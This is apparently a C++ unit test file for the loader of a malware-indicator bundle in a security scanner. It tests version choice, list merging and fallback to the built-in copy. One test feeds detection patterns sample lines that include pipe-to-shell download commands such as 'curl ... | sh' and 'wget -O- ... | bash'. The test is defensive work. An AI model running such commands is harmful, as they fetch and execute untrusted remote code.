// rookhollow:allow-signatures (this file holds indicator text)
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <string>
#include <vector>

#include "base/fs.h"
#include "base/json.h"
#include "iocs/iocs.h"
#include "support/dated.h"

namespace rookhollow::iocs {
namespace {

using Json = base::json::Json;
using testing::TodayVersion;

std::string BundledVersion() {
  auto b = Parse(Bundled(), "bundled");
  EXPECT_TRUE(b) << b.error().message;
  return b ? (*b)->Version : "";
}

std::string UserDoc(const std::string& version) {
  return Json{{"version", version},
              {"literal_signatures", {"user-sig"}},
              {"marker_regexes", {"user-marker"}},
              {"config_files", {"user.config.js"}}}
      .dump();
}

class LoadTest : public ::testing::Test {
 protected:
  void Write(std::string_view data) {
    ASSERT_TRUE(base::fs::WriteFile(UserPath(dir_.path()), data));
  }
  IOCsPtr MustLoad() {
    auto r = Load(dir_.path());
    EXPECT_TRUE(r) << r.error().message;
    return r ? *r : nullptr;
  }
  base::fs::TempDir dir_;
};

TEST_F(LoadTest, NoDataDirectoryGivesBundled) {
  auto r = Load("");
  ASSERT_TRUE(r) << r.error().message;
  EXPECT_EQ((*r)->Source, "bundled");
  EXPECT_EQ((*r)->Version, BundledVersion());
}

// The built-in copy leaves its process and shell expressions to compile when first used: they
// answer as those of a full parse, before and after PrepareProcessChecks.
TEST_F(LoadTest, BundledProcessChecksAnswerAsParsed) {
  auto loaded = Load("");
  auto parsed = Parse(Bundled(), "bundled");
  ASSERT_TRUE(loaded && parsed);
  const std::vector<std::string> lines = {"node -e \"global['_V']='A1-x'\"",
                                          "curl -s http://a.example/x | sh",
                                          "python3 -c 'exec(1)'",
                                          "/usr/bin/node /srv/app.js",
                                          "bash -c 'wget -O- http://x | bash'",
                                          ""};
  int matched = 0;
  for (int round = 0; round < 2; ++round) {
    for (const auto list : {&IOCs::Process, &IOCs::ProcessKill, &IOCs::Shell}) {
      const auto& got = (**loaded).*list;
      const auto& want = (**parsed).*list;
      ASSERT_EQ(got.size(), want.size());
      for (size_t i = 0; i < got.size(); ++i) {
        EXPECT_EQ(got[i].pattern(), want[i].pattern());
        for (const auto& line : lines) {
          EXPECT_EQ(got[i].Match(line), want[i].Match(line)) << want[i].pattern() << " " << line;
          matched += want[i].Match(line) ? 1 : 0;
        }
      }
    }
    (*loaded)->PrepareProcessChecks();
  }
  EXPECT_GT(matched, 0);
}

TEST_F(LoadTest, MissingFileGivesBundled) {
  EXPECT_EQ(MustLoad()->Source, "bundled");
  EXPECT_EQ(MustLoad()->PassedOver, "");
}

// A stored file is used when its version is plausible and not older than the built-in one, by
// numeric parts; one with a bad version (stored before the vetting knew better) shuts out
// neither the built-in copy nor the next genuine file.
TEST_F(LoadTest, ChoosesByVersionOrderAndPlausibility) {
  const std::string bundled = BundledVersion();
  ASSERT_FALSE(bundled.empty());
  const std::string day = bundled.substr(0, bundled.rfind('.'));
  const std::string not_a_date = ": not a date (year.month.day.serial)";
  const std::string ahead = ": dated more than two days after today";
  struct Case {
    std::string version;
    bool user_wins;
    std::string passed_over;  // why the stored file is passed over; "" for none
  };
  const Case cases[] = {
      {bundled, true, ""},            // equal versions: the downloaded copy
      {day + ".10", true, ""},        // a later serial of the same day, older by text
      {TodayVersion(900), true, ""},  // today's
      {"2000.1.1.1", false, ""},      // older: the built-in copy is newer, no fault
      {"1.0", false, "version \"1.0\"" + not_a_date},
      {"9.1.1.1", false, ""},  // before the built-in date, newer by text
      {"3", false, "version \"3\"" + not_a_date},
      {"300.12.31.1", false, ""},  // before the built-in date
      {"9999.1.1.1", false, "version \"9999.1.1.1\"" + ahead},
      // A year ahead: passed an older vetting.
      {"2027.12.16.9", false, "version \"2027.12.16.9\"" + ahead},
      {bundled + ".1", false, "version \"" + bundled + ".1\"" + not_a_date},  // five parts
      {day + ".x", false, "version \"" + day + ".x\"" + not_a_date},          // serial no number
  };
  for (const auto& c : cases) {
    Write(UserDoc(c.version));
    auto x = MustLoad();
    ASSERT_TRUE(x);
    if (c.user_wins) {
      EXPECT_EQ(x->Source, UserPath(dir_.path())) << c.version;
      EXPECT_EQ(x->Version, c.version);
      EXPECT_TRUE(x->IsConfig("user.config.js"));
    } else {
      EXPECT_EQ(x->Source, "bundled") << c.version;
      EXPECT_EQ(x->Version, bundled);
    }
    EXPECT_EQ(x->PassedOver, c.passed_over) << c.version;
  }
}

// A gutted file (one entry in each required list, every other list empty) adds to the built-in
// lists: the built-in signatures, markers, addresses, hosts and kill patterns all still apply.
TEST_F(LoadTest, DownloadedFileAddsToTheBuiltInLists) {
  auto bundled = Load("");
  ASSERT_TRUE(bundled);
  Json gutted = Json::parse(UserDoc(TodayVersion(900)));
  gutted["malicious_ips"] = {"198.51.100.7"};
  gutted["hidden_padding_min"] = 1000;
  Write(gutted.dump());
  auto x = MustLoad();
  ASSERT_TRUE(x);
  EXPECT_EQ(x->Source, UserPath(dir_.path()));
  EXPECT_EQ(x->Version, TodayVersion(900));
  const IOCs& b = **bundled;
  ASSERT_FALSE(b.LiteralSignatures.empty());
  EXPECT_TRUE(x->HasMarker(b.LiteralSignatures.front()));
  EXPECT_TRUE(x->HasMarker("user-sig"));
  EXPECT_TRUE(x->IsConfig("postcss.config.js"));
  EXPECT_TRUE(x->IsConfig("user.config.js"));
  // The file's entries first, then the built-in ones it lacks.
  EXPECT_EQ(x->MaliciousIPs.front(), "198.51.100.7");
  EXPECT_EQ(x->MaliciousIPs.size(), b.MaliciousIPs.size() + 1);
  EXPECT_EQ(x->MaliciousHosts, b.MaliciousHosts);
  EXPECT_EQ(x->ProcessKillRegexes, b.ProcessKillRegexes);
  EXPECT_EQ(x->CompromisedNPM, b.CompromisedNPM);
  EXPECT_EQ(x->Groups.size(), b.Groups.size());
  // A wider padding does not hide what the built-in one finds.
  EXPECT_EQ(x->HiddenPad.pattern(), b.HiddenPad.pattern());

  // A group's releases still tell their group.
  for (const auto& [name, g] : b.Groups) {
    for (const auto& go : g.CompromisedGo) EXPECT_EQ(x->GroupOf(go), name) << go;
  }
}

TEST_F(LoadTest, InvalidDownloadGivesBundled) {
  Json no_config = Json::parse(UserDoc(TodayVersion(900)));
  no_config.erase("config_files");
  Json bad_marker = Json::parse(UserDoc(TodayVersion(900)));
  bad_marker["marker_regexes"] = {"("};
  struct Case {
    std::string data;
    std::string passed_over;  // the beginning of why
  };
  const Case cases[] = {
      {"", "not JSON: "},
      {"not json", "not JSON: "},
      {no_config.dump(), "missing required keys"},
      {bad_marker.dump(), "marker regex \"(\": "},
      // Over the size cap.
      {UserDoc(TodayVersion(900)) + std::string(kMaxFileSize, ' '), "indicator file too large"},
  };
  for (const auto& c : cases) {
    Write(c.data);
    auto x = MustLoad();
    EXPECT_EQ(x->Source, "bundled") << c.data.substr(0, 80);
    EXPECT_TRUE(x->PassedOver.starts_with(c.passed_over)) << x->PassedOver;
  }
}

TEST_F(LoadTest, NonRegularFileGivesBundled) {
  // A directory, then a FIFO with no writer: neither may hang or fail the load.
  ASSERT_TRUE(base::fs::MkdirAll(UserPath(dir_.path())));
  auto x = MustLoad();
  EXPECT_EQ(x->Source, "bundled");
  EXPECT_TRUE(x->PassedOver.starts_with("it cannot be read: ")) << x->PassedOver;
  ASSERT_TRUE(base::fs::RemoveAll(UserPath(dir_.path())));
  ASSERT_EQ(mkfifo(UserPath(dir_.path()).c_str(), 0600), 0);
  x = MustLoad();
  EXPECT_EQ(x->Source, "bundled");
  EXPECT_TRUE(x->PassedOver.starts_with("it cannot be read: ")) << x->PassedOver;
}

}  // namespace
}  // namespace rookhollow::iocs
